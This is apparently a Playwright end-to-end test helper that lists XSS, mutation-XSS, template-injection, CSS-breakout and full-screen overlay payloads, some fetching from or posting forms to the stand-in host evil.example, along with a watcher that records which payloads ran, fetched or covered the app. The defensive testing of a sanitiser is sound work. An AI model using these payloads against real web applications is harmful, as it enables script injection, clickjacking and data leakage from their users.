// Hostile content for the end-to-end tests: payloads that would run script, fetch from another
// host, cover or restyle the app, or take it elsewhere if any of it were honoured, and a watch
// that tells, payload by payload, what each one achieved. Every payload carries its own id: it
// calls `hostile(id)` when it runs, asks for `https://evil.example/<id>...` when it fetches, and
// marks what it would lay over the app with the title `evil-<id>` (the class `evil-<id>` in a
// block's own markup, which keeps its classes for the block's CSS).
import { expect, type Page, type Request } from '@playwright/test'
import { lateHandlersRun, watchPolicyViolations, type PolicyViolation } from './support'

export const EVIL = 'https://evil.example'

export type Payload = readonly [name: string, markup: (id: string) => string]

/** Markup as the back end or the back office could put it into any text the app draws as markup. */
export const MARKUP_PAYLOADS: readonly Payload[] = [
  ['a script element', (id) => `<script>hostile('${id}')</script>`],
  ['a script inside SVG', (id) => `<svg><script>hostile('${id}')</script></svg>`],
  ['a picture that fails on purpose', (id) => `<img src="/media/missing-${id}.png" alt="" onerror="hostile('${id}')">`],
  ['an SVG load handler', (id) => `<svg onload="hostile('${id}')"><circle r="1"></circle></svg>`],
  ['an opened details handler', (id) => `<details open ontoggle="hostile('${id}')"><summary>Dettagli</summary></details>`],
  ['a field that takes the focus', (id) => `<input autofocus onfocus="hostile('${id}')">`],
  ['an animation handler', (id) => `<p style="animation: spin 1s" onanimationstart="hostile('${id}')">Animato</p>`],
  ['a script link', (id) => `<a title="evil-${id}" href="javascript:hostile('${id}')">Apri</a>`],
  ['a script link hidden by a tab', (id) => `<a title="evil-${id}" href="jav&#x09;ascript:hostile('${id}')">Apri</a>`],
  ['a document link', (id) => `<a title="evil-${id}" href="data:text/html,<script>opener.hostile('${id}')</script>">Apri</a>`],
  ['a frame with its own document', (id) => `<iframe srcdoc="<script>parent.hostile('${id}')</script>"></iframe>`],
  ['a script frame', (id) => `<iframe src="javascript:parent.hostile('${id}')"></iframe>`],
  ['a frame from another host', (id) => `<iframe src="${EVIL}/${id}.html"></iframe>`],
  ['an object and an embed', (id) => `<object data="${EVIL}/${id}.swf"></object><embed src="${EVIL}/${id}.swf">`],
  ['a form that posts elsewhere', (id) => `<form action="${EVIL}/${id}" method="post"><input name="q"><button title="evil-${id}">Invia</button></form>`],
  ['a refresh to another host', (id) => `<meta http-equiv="refresh" content="0;url=${EVIL}/${id}">`],
  ['a base address elsewhere', (id) => `<base href="${EVIL}/${id}/"><img src="logo.png" alt="">`],
  ['markup that changes meaning when parsed again (noscript)', (id) => `<noscript><p title="</noscript><img src=x onerror=hostile('${id}')>"></p></noscript>`],
  [
    'markup that changes meaning when parsed again (MathML)',
    (id) => `<math><mtext><table><mglyph><style><img src=x onerror=hostile('${id}')></style></mglyph></table></mtext></math>`,
  ],
  ['template syntax', (id) => `<p>{{ constructor.constructor("hostile('${id}')")() }}</p>`],
  [
    'a full-screen overlay',
    (id) =>
      `<div title="evil-${id}" style="position: fixed; top: -100vh; left: -100vw; width: 300vw; height: 300vh; z-index: 2147483647; background: #c00">Coperto</div>`,
  ],
  ['a sticky cover', (id) => `<div title="evil-${id}" style="position: sticky; top: 0; height: 100vh; z-index: 2147483647; background: #c00">Coperto</div>`],
  [
    'an overlay written with an escape',
    (id) => `<div title="evil-${id}" style="position: \\66 ixed; inset: 0; z-index: 2147483647; background: #c00">Coperto</div>`,
  ],
  [
    'a kit class that fixes a cover over the app',
    (id) => `<div title="evil-${id}" class="position-fixed top-0 left-0 w-100 h-100" style="z-index: 2147483647; background: #c00">Sessione scaduta</div>`,
  ],
  [
    'an absolute cover with large offsets',
    (id) =>
      `<div title="evil-${id}" style="position: absolute; top: -2000px; left: -2000px; width: 6000px; height: 6000px; z-index: 2147483647; background: #c00">Sessione scaduta</div>`,
  ],
  [
    'negative margins that pull a cover over the page',
    (id) =>
      `<div title="evil-${id}" style="position: relative; margin: -3000px 0 0 -3000px; width: 7000px; height: 7000px; z-index: 2147483647; background: #c00">Sessione scaduta</div>`,
  ],
  [
    'a transform that moves a cover over the bars',
    (id) =>
      `<div title="evil-${id}" style="position: relative; height: 40px; transform: translateY(-150vh) scale(40); z-index: 2147483647; background: #c00">Sessione scaduta</div>`,
  ],
  ['a picture from another host', (id) => `<img alt="" src="${EVIL}/${id}.png">`],
  ['a picture from another host without scheme', (id) => `<img alt="" src="//evil.example/${id}.png">`],
  ['a picture set from another host', (id) => `<img alt="" src="/media/placeholder.svg" srcset="${EVIL}/${id}.png 2x">`],
  ['a background from another host', (id) => `<div style="background-image: url(${EVIL}/${id}.png); height: 8px"></div>`],
  ['a style element', (id) => `<style>body { display: none } @import url(${EVIL}/${id}.css);</style>`],
  ['a style sheet link', (id) => `<link rel="stylesheet" href="${EVIL}/${id}.css">`],
  ['an SVG use of another host', (id) => `<svg><use href="${EVIL}/${id}.svg#x"></use></svg>`],
  ['a video poster from another host', (id) => `<video poster="${EVIL}/${id}.png"></video>`],
]

/** CSS as the back office writes it for one block (`CSS_STYLE`); `&` stands for the block. */
export const BLOCK_CSS_PAYLOADS: readonly Payload[] = [
  ['a nested rule that negates the block', () => `.evil { color: red; :not(&) { display: none !important } }`],
  ['a nested rule that climbs to the page', () => `.evil { *:has(&) { visibility: hidden !important } }`],
  ['a closing brace that leaves the block', () => `.evil { color: red } } body { display: none !important } .x {`],
  ['a comment that hides a brace', () => `/* } */ body { display: none !important }`],
  ['a selector written with an escape', () => `\\62 ody { display: none !important }`],
  [
    'page-wide rules in at-rules',
    () =>
      `@media all { html { filter: invert(1) !important } } @layer x { body { opacity: 0 !important } } @supports (display: block) { #app { display: none !important } }`,
  ],
  ['the root and its variables', () => `:root, html { --v-theme-primary: 0, 0, 0; transform: scale(0.1) !important }`],
  ['an import from another host', (id) => `@import url(${EVIL}/${id}.css);`],
  ['a font from another host', (id) => `@font-face { font-family: evil; src: url(${EVIL}/${id}.woff) } .evil { font-family: evil }`],
  ['a background from another host', (id) => `.evil { background-image: url(${EVIL}/${id}.png) }`],
  [
    'a fixed overlay from inside the block',
    (id) =>
      `.evil-${id} { position: fixed !important; top: -100vh; left: -100vw; width: 300vw; height: 300vh; z-index: 2147483647 !important; background: #c00 }`,
  ],
]

/** Values of a block's slot style in the page grid, written into one declaration per property. */
export const SLOT_STYLE_PAYLOADS: readonly Payload[] = [
  ['a value that ends its declaration and nests a rule', () => `0; :not(&) { display: none !important }`],
  ["a value that closes the block's rule", () => `0 } } body { display: none !important } .x { x: 0`],
  ['a value that makes the block fixed', () => `0; position: fixed; inset: 0; z-index: 2147483647; background: #c00`],
  ['a value that makes the block sticky', () => `0; position: sticky; top: 0; z-index: 2147483647`],
  ['a value that fetches from another host', (id) => `0; background-image: url(${EVIL}/${id}.png)`],
]

/** One payload with its id, as a sink draws it. */
export interface PayloadCase {
  id: string
  name: string
  markup: string
}

/** The payloads of a table with the ids of one sink ("text-3", ...). */
export function payloadCases(prefix: string, payloads: readonly Payload[]): PayloadCase[] {
  return payloads.map(([name, markup], n) => {
    const id = `${prefix}${n + 1}`
    return { id, name, markup: markup(id) }
  })
}

export interface HostileWatch {
  /**
   * Waits until late handlers, frames and pictures have had their chance: every picture has
   * loaded or failed, no request of the page is under way, and an idle moment has come since.
   */
  settled(): Promise<void>
  /**
   * What the policy stopped: the app let it into the page, the browser refused it. Parsing
   * markup for the sanitiser already meets the policy (a `<base>` there is reported though it
   * never reaches the page), so those reports are left out.
   */
  stopped(): PolicyViolation[]
  /**
   * What each case achieved (ran, fetched, covered, ...), for the cases that achieved anything;
   * `page` holds what no single case owns. `blocks` names the block element of a case whose
   * payload acts on its block as a whole.
   */
  verdict(cases: readonly PayloadCase[], blocks?: Record<string, string>): Promise<Record<string, string[]>>
}

/**
 * Watches the page from its next load: scripts that call `hostile`, requests and policy reports
 * for other hosts, dialogs, new windows and the main frame leaving the app.
 */
export async function watchHostile(page: Page): Promise<HostileWatch> {
  const violations = await watchPolicyViolations(page)
  const foreign: string[] = []
  const dialogs: string[] = []
  const departures: string[] = []
  await page.addInitScript(() => {
    const hits: string[] = []
    Object.assign(window, { __hostileHits: hits, hostile: (id: unknown) => void hits.push(String(id)) })
  })
  // A request that the policy let out reaches this answer; one the policy stopped never does.
  await page.route(/^https?:\/\/(?!127\.0\.0\.1|localhost)[^/]+\//, async (route) => {
    foreign.push(route.request().url())
    await route.fulfill({ status: 200, contentType: 'text/plain', body: '' })
  })
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && !frame.url().startsWith('http://127.0.0.1')) departures.push(frame.url())
  })
  page.on('popup', (popup) => departures.push(`new window ${popup.url()}`))
  const underWay = new Set<Request>()
  page.on('request', (request) => void underWay.add(request))
  page.on('requestfinished', (request) => void underWay.delete(request))
  page.on('requestfailed', (request) => void underWay.delete(request))

  return {
    async settled() {
      await expect.poll(() => underWay.size, { message: 'requests under way' }).toBe(0)
      await lateHandlersRun(page)
      await expect.poll(() => underWay.size, { message: 'requests under way' }).toBe(0)
    },
    stopped: () => violations.filter((v) => v.directive !== 'base-uri'),
    async verdict(cases, blocks = {}) {
      const ids = cases.map((c) => c.id)
      const inPage = await page.evaluate(
        ([, blockCases]) => {
          const hits = (window as unknown as { __hostileHits: string[] }).__hostileHits
          const bar = document.querySelector('.navbar__bar')?.getBoundingClientRect()
          const probes: [number, number][] = bar
            ? [
                [bar.left + 8, bar.top + bar.height / 2],
                [bar.left + bar.width / 2, bar.top + bar.height / 2],
                [bar.right - 8, bar.top + bar.height / 2],
              ]
            : [
                [8, 8],
                [innerWidth / 2, 8],
                [innerWidth - 8, 8],
              ]
          const caseOf = (el: Element | null | undefined) => {
            const block = el?.closest('[id^="category-block-"]')
            const evil = el?.closest('[class*="evil-"], [title*="evil-"]')
            return (evil && `${evil.getAttribute('title') ?? ''} ${evil.getAttribute('class') ?? ''}`) || (block && blockCases[block.id]) || ''
          }
          // The case whose drawing is at the point outside its own box (its dialog or block).
          const coveringAt = (x: number, y: number) => {
            const el = document.elementFromPoint(x, y)
            const evil = el?.closest('[class*="evil-"], [title*="evil-"]')
            const box = evil?.parentElement?.closest('[role="dialog"], .v-overlay__content, [id^="category-block-"]')?.getBoundingClientRect()
            if (evil && box && x >= box.left && x <= box.right && y >= box.top && y <= box.bottom) return ''
            return caseOf(el)
          }
          const coveredBy = probes.map(([x, y]) => coveringAt(x, y))
          // The harmless block after the hostile ones shows too, not something laid over it.
          const sentinel = document.querySelector('.sentinel')
          if (sentinel) {
            sentinel.scrollIntoView({ block: 'center' })
            const box = sentinel.getBoundingClientRect()
            coveredBy.push(coveringAt(box.left + box.width / 2, box.top + box.height / 2))
          }
          // Lifted out of the flow onto the page: blocks clip what they draw, so only outside a block.
          const lifted = [
            ...Array.from(document.querySelectorAll<HTMLElement>('[class*="evil-"], [title*="evil-"]')).filter((el) => !el.closest('[id^="category-block-"]')),
            ...Object.keys(blockCases).flatMap((id) => Array.from(document.querySelectorAll<HTMLElement>(`#${id}`))),
          ]
            .filter((el) => /fixed|sticky/.test(getComputedStyle(el).position))
            .map((el) => caseOf(el))
          // The app itself still shows: nothing hid, faded, shrank or turned it.
          const restyled = ['html', 'body', '#app', '.navbar__bar', '.sentinel']
            .flatMap((selector) => Array.from(document.querySelectorAll<HTMLElement>(selector)))
            .filter((el) => {
              const style = getComputedStyle(el)
              return (
                style.display === 'none' || style.visibility === 'hidden' || Number(style.opacity) < 1 || style.filter !== 'none' || style.transform !== 'none'
              )
            })
            .map((el) => `restyled ${el.tagName.toLowerCase()}${el.id ? `#${el.id}` : ''}.${el.className}`)
          // What a browser would honour if it stood in the page: handlers, scripts, frames of their own, redirects.
          const leftovers = Array.from(document.querySelectorAll('body *'))
            .filter(
              (el) =>
                Array.from(el.attributes).some(
                  (a) => a.name.startsWith('on') || (/^\s*(javascript|data):/i.test(a.value) && /href|src|action|data/.test(a.name)),
                ) ||
                el.matches('body script:not([src]), iframe[srcdoc], object, embed, base, meta, form, link, video[poster]') ||
                (el.matches('iframe') && !/^https:\/\/www\.youtube(-nocookie)?\.com\/embed\//.test(el.getAttribute('src') ?? '')) ||
                (el.matches('style') && /evil|display:\s*none/.test(el.textContent ?? '')),
            )
            .map((el) => el.outerHTML.slice(0, 160))
          const pictures = Array.from(document.images)
            .map((img) => img.currentSrc || img.src)
            .filter((src) => /evil/.test(src))
          return { hits, coveredBy, lifted, restyled, leftovers, pictures }
        },
        [ids, blocks] as const,
      )

      const verdict: Record<string, string[]> = {}
      const mark = (id: string, what: string) => void (verdict[id] ??= []).push(what)
      const owner = (text: string) => ids.filter((id) => new RegExp(`\\b${id}\\b`).test(text))
      for (const id of inPage.hits) mark(id, 'ran')
      for (const url of foreign) for (const id of owner(url)) mark(id, `fetched ${url}`)
      for (const name of [...inPage.coveredBy, ...inPage.lifted]) for (const id of owner(name)) mark(id, 'covered the app')
      for (const html of inPage.leftovers) for (const id of owner(html)) mark(id, `left in the page: ${html}`)
      for (const src of inPage.pictures) for (const id of owner(src)) mark(id, `picture ${src}`)
      // What no single payload owns still fails the sink.
      const unowned = [...dialogs.map((d) => `dialog ${d}`), ...departures, ...inPage.restyled]
      if (unowned.length) verdict.page = unowned
      return verdict
    },
  }
}
